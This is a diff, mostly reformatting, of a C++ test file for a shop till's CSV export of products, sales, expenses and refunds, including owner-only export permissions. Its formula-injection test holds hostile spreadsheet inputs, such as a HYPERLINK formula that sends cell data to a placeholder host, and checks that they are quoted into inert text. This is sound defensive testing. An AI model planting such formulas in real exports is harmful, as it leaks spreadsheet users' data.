@@ -74,7 +74,8 @@ private slots:
 void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchanged()
 {
     TestShop shop;
-    NewProduct rice{QStringLiteral("ข้าวหอมมะลิ, 5 กก."), 185.5, 20, QStringLiteral("8850002"), QStringLiteral("ข้าวสาร"), 150, 3};
+    NewProduct rice{QStringLiteral("ข้าวหอมมะลิ, 5 กก."), 185.5, 20, QStringLiteral("8850002"),
+                    QStringLiteral("ข้าวสาร"),           150,   3};
     shop.add(rice);
     shop.add(QStringLiteral("Chips \"Original\"\nfamily pack"), 12, 0, QStringLiteral("0012"));
     shop.add(QStringLiteral(" Space at both ends "), 0.1, 7);
@@ -93,9 +94,10 @@ void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchan
 
     // The list goes back in: the products with a barcode are updated to what they are
     // already; those without one can only come back as new products.
-    const QString with_barcodes = QStringLiteral("SELECT group_concat(barcode || '|' || name || '|' || price || '|' || cost"
-                                                 " || '|' || stock || '|' || min_stock || '|' || category, ';')"
-                                                 " FROM products WHERE barcode IS NOT NULL");
+    const QString with_barcodes
+        = QStringLiteral("SELECT group_concat(barcode || '|' || name || '|' || price || '|' || cost"
+                         " || '|' || stock || '|' || min_stock || '|' || category, ';')"
+                         " FROM products WHERE barcode IS NOT NULL");
     const QString before = shop.scalar(with_barcodes);
     const ProductImport again = ProductImport::preview(shop.store(), path);
     QCOMPARE(again.count(ImportFate::Updated), 2);
@@ -112,45 +114,53 @@ void TestSpreadsheetExport::sales_of_the_range_with_their_lines()
     TestShop shop;
     const std::int64_t water = shop.add(QStringLiteral("น้ำดื่ม"), 7, 100, QStringLiteral("8850001"));
     const std::int64_t chips = shop.add(QStringLiteral("Chips, salted"), 12.5, 100);
-    shop.sale_at(QStringLiteral("2026-02-28 23:59:59"), {{water, 1}});                     // before the range
+    shop.sale_at(QStringLiteral("2026-02-28 23:59:59"), {{water, 1}}); // before the range
     const std::int64_t first = shop.sale_at(QStringLiteral("2026-03-01 00:00:00"), {{water, 2}, {chips, 1}});
-    const std::int64_t second = shop.sale_at(QStringLiteral("2026-03-31 23:59:59"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
-    shop.sale_at(QStringLiteral("2026-04-01 00:00:00"), {{water, 1}});                     // after it
-    shop.exec(QStringLiteral("UPDATE transactions SET note = 'Table 4, \"regular\"\npaid later' WHERE id = %1").arg(second));
+    const std::int64_t second
+        = shop.sale_at(QStringLiteral("2026-03-31 23:59:59"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
+    shop.sale_at(QStringLiteral("2026-04-01 00:00:00"), {{water, 1}}); // after it
+    shop.exec(
+        QStringLiteral("UPDATE transactions SET note = 'Table 4, \"regular\"\npaid later' WHERE id = %1").arg(second));
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("sales.csv"));
 
-    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()), 3);
+    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()),
+             3);
     QVERIFY(starts_with_bom(path));
     const QString a = QString::number(first);
     const QString b = QString::number(second);
     const Rows expected = {
-        {"sale_id", "date", "payment_type", "subtotal", "discount", "tax", "total", "received", "change", "note", "line",
-         "barcode", "product", "quantity", "unit_price", "line_total"},
-        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "1", "8850001", "น้ำดื่ม",
-         "2", "7.00", "14.00"},
-        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "2", "", "Chips, salted",
-         "1", "12.50", "12.50"},
+        {"sale_id", "date", "payment_type", "subtotal", "discount", "tax", "total", "received", "change", "note",
+         "line", "barcode", "product", "quantity", "unit_price", "line_total"},
+        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "1", "8850001",
+         "น้ำดื่ม", "2", "7.00", "14.00"},
+        {a, "2026-03-01 00:00:00", "cash", "26.50", "0.00", "0.00", "26.50", "26.50", "0.00", "", "2", "",
+         "Chips, salted", "1", "12.50", "12.50"},
         {b, "2026-03-31 23:59:59", "promptpay", "37.50", "2.50", "0.00", "35.00", "35.00", "0.00",
          "Table 4, \"regular\"\npaid later", "1", "", "Chips, salted", "3", "12.50", "37.50"},
     };
     QCOMPARE(read_with_python(path), expected);
 
     // A range without sales: the header alone.
-    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2025, 1, 1), QDate(2025, 12, 31), path, shop.access().actor()), 0);
+    QCOMPARE(
+        SpreadsheetExport::sales(shop.store(), QDate(2025, 1, 1), QDate(2025, 12, 31), path, shop.access().actor()), 0);
     QCOMPARE(read_with_python(path), Rows{expected.front()});
 }
 
 void TestSpreadsheetExport::expenses_of_the_range()
 {
     TestShop shop;
-    shop.expense_at(QStringLiteral("2026-03-05 10:00:00"), 1200, QStringLiteral("ค่าเช่า"), QStringLiteral("March, shop front"));
-    shop.expense_at(QStringLiteral("2026-03-01 08:30:00"), 89.75, QStringLiteral("Utilities"), QStringLiteral("น้ำ \"ประปา\""));
+    shop.expense_at(QStringLiteral("2026-03-05 10:00:00"), 1200, QStringLiteral("ค่าเช่า"),
+                    QStringLiteral("March, shop front"));
+    shop.expense_at(QStringLiteral("2026-03-01 08:30:00"), 89.75, QStringLiteral("Utilities"),
+                    QStringLiteral("น้ำ \"ประปา\""));
     shop.expense_at(QStringLiteral("2026-03-06 00:00:00"), 5, QStringLiteral("Others"));
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("expenses.csv"));
 
-    QCOMPARE(SpreadsheetExport::expenses(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 5), path, shop.access().actor()), 2);
+    QCOMPARE(
+        SpreadsheetExport::expenses(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 5), path, shop.access().actor()),
+        2);
     QVERIFY(starts_with_bom(path));
     const Rows expected = {
         {"date", "category", "amount", "note"},
@@ -166,7 +176,8 @@ void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
     const std::int64_t water = shop.add(QStringLiteral("น้ำดื่ม"), 7, 100);
     const std::int64_t chips = shop.add(QStringLiteral("Chips, salted"), 12.5, 100);
     const std::int64_t first = shop.sale_at(QStringLiteral("2026-03-01 09:00:00"), {{water, 2}, {chips, 1}});
-    const std::int64_t second = shop.sale_at(QStringLiteral("2026-03-01 10:00:00"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
+    const std::int64_t second
+        = shop.sale_at(QStringLiteral("2026-03-01 10:00:00"), {{chips, 3}}, PaymentType::PromptPay, 2.5);
     const auto refund = [&](std::int64_t sale, const std::vector<RefundLineRequest>& lines, PaymentType method,
                             const QString& reason, const char* date) {
         NewRefund request;
@@ -178,24 +189,26 @@ void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
         shop.exec(QStringLiteral("UPDATE refunds SET date = '%1' WHERE id = %2").arg(QLatin1String(date)).arg(row.id));
         return QString::number(row.id);
     };
-    const auto line_of = [&](std::int64_t sale, int index) {
-        return shop.store().sales().get_transaction_items(sale).at(index).id;
-    };
-    const QString dented = refund(first, {RefundLineRequest{line_of(first, 0), 1}}, PaymentType::Cash, QStringLiteral("Dented, \"bad\""),
-                                  "2026-03-02 11:00:00");
-    const QString voided = refund(second, {RefundLineRequest{line_of(second, 0), 3}}, PaymentType::PromptPay, QStringLiteral("สแกนซ้ำ"),
-                                  "2026-03-03 12:00:00");
-    refund(first, {RefundLineRequest{line_of(first, 1), 1}}, PaymentType::Cash, QStringLiteral("later"), "2026-04-01 00:00:00");
+    const auto line_of
+        = [&](std::int64_t sale, int index) { return shop.store().sales().get_transaction_items(sale).at(index).id; };
+    const QString dented = refund(first, {RefundLineRequest{line_of(first, 0), 1}}, PaymentType::Cash,
+                                  QStringLiteral("Dented, \"bad\""), "2026-03-02 11:00:00");
+    const QString voided = refund(second, {RefundLineRequest{line_of(second, 0), 3}}, PaymentType::PromptPay,
+                                  QStringLiteral("สแกนซ้ำ"), "2026-03-03 12:00:00");
+    refund(first, {RefundLineRequest{line_of(first, 1), 1}}, PaymentType::Cash, QStringLiteral("later"),
+           "2026-04-01 00:00:00");
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("refunds.csv"));
 
-    QCOMPARE(SpreadsheetExport::refunds(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()), 2);
+    QCOMPARE(
+        SpreadsheetExport::refunds(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()),
+        2);
     QVERIFY(starts_with_bom(path));
     const QString a = QString::number(first);
     const QString b = QString::number(second);
     const Rows expected = {
-        {"refund_id", "sale_id", "date", "kind", "method", "subtotal", "discount", "tax", "total", "reason", "note", "line",
-         "product", "quantity", "unit_price", "line_total"},
+        {"refund_id", "sale_id", "date", "kind", "method", "subtotal", "discount", "tax", "total", "reason", "note",
+         "line", "product", "quantity", "unit_price", "line_total"},
         {dented, a, "2026-03-02 11:00:00", "refund", "cash", "7.00", "0.00", "0.00", "7.00", "Dented, \"bad\"", "", "1",
          "น้ำดื่ม", "1", "7.00", "7.00"},
         {voided, b, "2026-03-03 12:00:00", "void", "promptpay", "37.50", "2.50", "0.00", "35.00", "สแกนซ้ำ", "", "1",
@@ -207,22 +220,22 @@ void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
 void TestSpreadsheetExport::no_text_cell_runs_as_a_formula_data()
 {
     QTest::addColumn<QString>("list");
-    QTest::addColumn<Rows>("expected");   // the rows under the header, as a spreadsheet reads them
-    QTest::newRow("products")
-        << "products"
-        << Rows{{"'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "12.50", "0.00", "-3", "5", "'@SUM(A1:A9)"},
-                {"", "'-dash", "0.00", "0.00", "0", "5", "'\tTab"},
-                {"", "'\rReturn", "1.00", "0.00", "2", "5", "General"},
-                {"", "''=quoted already", "3.00", "0.00", "4", "5", "'plain"}};
+    QTest::addColumn<Rows>("expected"); // the rows under the header, as a spreadsheet reads them
+    QTest::newRow("products") << "products"
+                              << Rows{{"'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "12.50", "0.00",
+                                       "-3", "5", "'@SUM(A1:A9)"},
+                                      {"", "'-dash", "0.00", "0.00", "0", "5", "'\tTab"},
+                                      {"", "'\rReturn", "1.00", "0.00", "2", "5", "General"},
+                                      {"", "''=quoted already", "3.00", "0.00", "4", "5", "'plain"}};
     QTest::newRow("sales") << "sales"
-                           << Rows{{"1", "2026-03-01 10:00:00", "cash", "12.50", "0.00", "0.00", "12.50", "12.50", "0.00",
-                                    "'+1+1", "1", "'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1",
-                                    "12.50", "12.50"}};
+                           << Rows{{"1", "2026-03-01 10:00:00", "cash", "12.50", "0.00", "0.00", "12.50", "12.50",
+                                    "0.00", "'+1+1", "1", "'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
+                                    "1", "12.50", "12.50"}};
     QTest::newRow("expenses") << "expenses" << Rows{{"2026-03-01 08:00:00", "'@rent", "500.00", "'-1-1"}};
     QTest::newRow("refunds") << "refunds"
                              << Rows{{"1", "1", "2026-03-02 09:00:00", "void", "cash", "12.50", "0.00", "0.00", "12.50",
-                                      "'=1+1", "", "1", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1", "12.50",
-                                      "12.50"}};
+                                      "'=1+1", "", "1", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1",
+                                      "12.50", "12.50"}};
 }
 
 void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
@@ -263,7 +276,8 @@ void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
     QVERIFY(!read.isEmpty());
     read.removeFirst();
     if (list == QLatin1String("products"))
-        std::sort(read.begin(), read.end(), [](const QStringList& a, const QStringList& b) { return a.at(2) > b.at(2); });
+        std::sort(read.begin(), read.end(),
+                  [](const QStringList& a, const QStringList& b) { return a.at(2) > b.at(2); });
     std::sort(expected.begin(), expected.end(), [&](const QStringList& a, const QStringList& b) {
         return list == QLatin1String("products") ? a.at(2) > b.at(2) : a < b;
     });
@@ -273,8 +287,15 @@ void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
 void TestSpreadsheetExport::names_that_look_like_formulas_come_back_as_typed()
 {
     TestShop shop;
-    const QStringList names = {"=HYPERLINK(\"http://x.example\",\"x\")", "@SUM(A1)", "+1+1", "-dash", "'=one quote",
-                               "''+two quotes", "'plain", "\tTabbed", "=A1,\"B\"\nnext line"};
+    const QStringList names = {"=HYPERLINK(\"http://x.example\",\"x\")",
+                               "@SUM(A1)",
+                               "+1+1",
+                               "-dash",
+                               "'=one quote",
+                               "''+two quotes",
+                               "'plain",
+                               "\tTabbed",
+                               "=A1,\"B\"\nnext line"};
     for (int i = 0; i < names.size(); ++i)
         shop.add({names[i], 1.0 + i, i, QStringLiteral("88500%1").arg(i), names[names.size() - 1 - i].trimmed()});
     const QString every = QStringLiteral("SELECT barcode, name, price, stock, category FROM products ORDER BY id");
@@ -296,20 +317,25 @@ void TestSpreadsheetExport::names_that_look_like_formulas_come_back_as_typed()
     back.commit(shop.store(), shop.access().actor());
     QCOMPARE(shop.rows(every), before);
     QCOMPARE(shop.count(QStringLiteral("stock_logs")), 0);
-    QCOMPARE(shop.rows(QStringLiteral("SELECT action FROM audit_log ORDER BY id")), QStringLiteral("export,products_imported"));
+    QCOMPARE(shop.rows(QStringLiteral("SELECT action FROM audit_log ORDER BY id")),
+             QStringLiteral("export,products_imported"));
 }
 
 void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner_data()
 {
     QTest::addColumn<Engine>("engine");
     QTest::addColumn<QString>("who");
-    QTest::addColumn<QString>("recorded");   // the export's record, or empty when refused
+    QTest::addColumn<QString>("recorded"); // the export's record, or empty when refused
     for (Engine engine : ENGINES) {
-        engine_row(engine, QStringLiteral("PINs off")) << "PINs off" << "export|||till|products: 1 rows → out.csv";
-        engine_row(engine, QStringLiteral("owner")) << "owner" << "export|Malee||till|products: 1 rows → out.csv";
-        engine_row(engine, QStringLiteral("cashier")) << "cashier" << "";
+        engine_row(engine, QStringLiteral("PINs off")) << "PINs off"
+                                                       << "export|||till|products: 1 rows → out.csv";
+        engine_row(engine, QStringLiteral("owner")) << "owner"
+                                                    << "export|Malee||till|products: 1 rows → out.csv";
+        engine_row(engine, QStringLiteral("cashier")) << "cashier"
+                                                      << "";
         engine_row(engine, QStringLiteral("cashier, owner approves"))
-            << "cashier + approval" << "export|Nok|Malee|till|products: 1 rows → out.csv";
+            << "cashier + approval"
+            << "export|Nok|Malee|till|products: 1 rows → out.csv";
     }
 }
 
@@ -324,7 +350,8 @@ void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner()
     Access& access = shop.access();
     if (who != QLatin1String("PINs off")) {
         access.create_first_owner(QStringLiteral("Malee"), QStringLiteral("4821"));
-        const std::int64_t nok = access.add_user(QStringLiteral("Nok"), Role::Cashier, QStringLiteral("1357"), access.actor());
+        const std::int64_t nok
+            = access.add_user(QStringLiteral("Nok"), Role::Cashier, QStringLiteral("1357"), access.actor());
         if (who != QLatin1String("owner"))
             access.sign_in(nok, QStringLiteral("1357"));
     }
@@ -334,21 +361,25 @@ void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner()
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("out.csv"));
     const QDate today = QDate::currentDate();
-    const QString exports = QStringLiteral("SELECT action, COALESCE(user_name, ''), COALESCE(approved_by_name, ''), till,"
-                                           " detail FROM audit_log WHERE action = 'export'");
+    const QString exports
+        = QStringLiteral("SELECT action, COALESCE(user_name, ''), COALESCE(approved_by_name, ''), till,"
+                         " detail FROM audit_log WHERE action = 'export'");
     if (recorded.isEmpty()) {
         QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::products(shop.store(), path, actor));
         QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::sales(shop.store(), today, today, path, actor));
-        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::expenses(shop.store(), today, today, path, actor));
-        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::refunds(shop.store(), today, today, path, actor));
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused,
+                                 SpreadsheetExport::expenses(shop.store(), today, today, path, actor));
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused,
+                                 SpreadsheetExport::refunds(shop.store(), today, today, path, actor));
         QVERIFY(!QFile::exists(path));
         QCOMPARE(shop.rows(exports), QString());
         return;
     }
     QCOMPARE(SpreadsheetExport::products(shop.store(), path, actor), 1);
     QVERIFY(QFile::exists(path));
-    QCOMPARE(shop.rows(exports), QString(recorded).replace(QStringLiteral("|till|"),
-                                                           QLatin1Char('|') + shop.store().till_name() + QLatin1Char('|')));
+    QCOMPARE(shop.rows(exports),
+             QString(recorded).replace(QStringLiteral("|till|"),
+                                       QLatin1Char('|') + shop.store().till_name() + QLatin1Char('|')));
 }
 
 KESTROVA_TEST_MAIN(TestSpreadsheetExport)
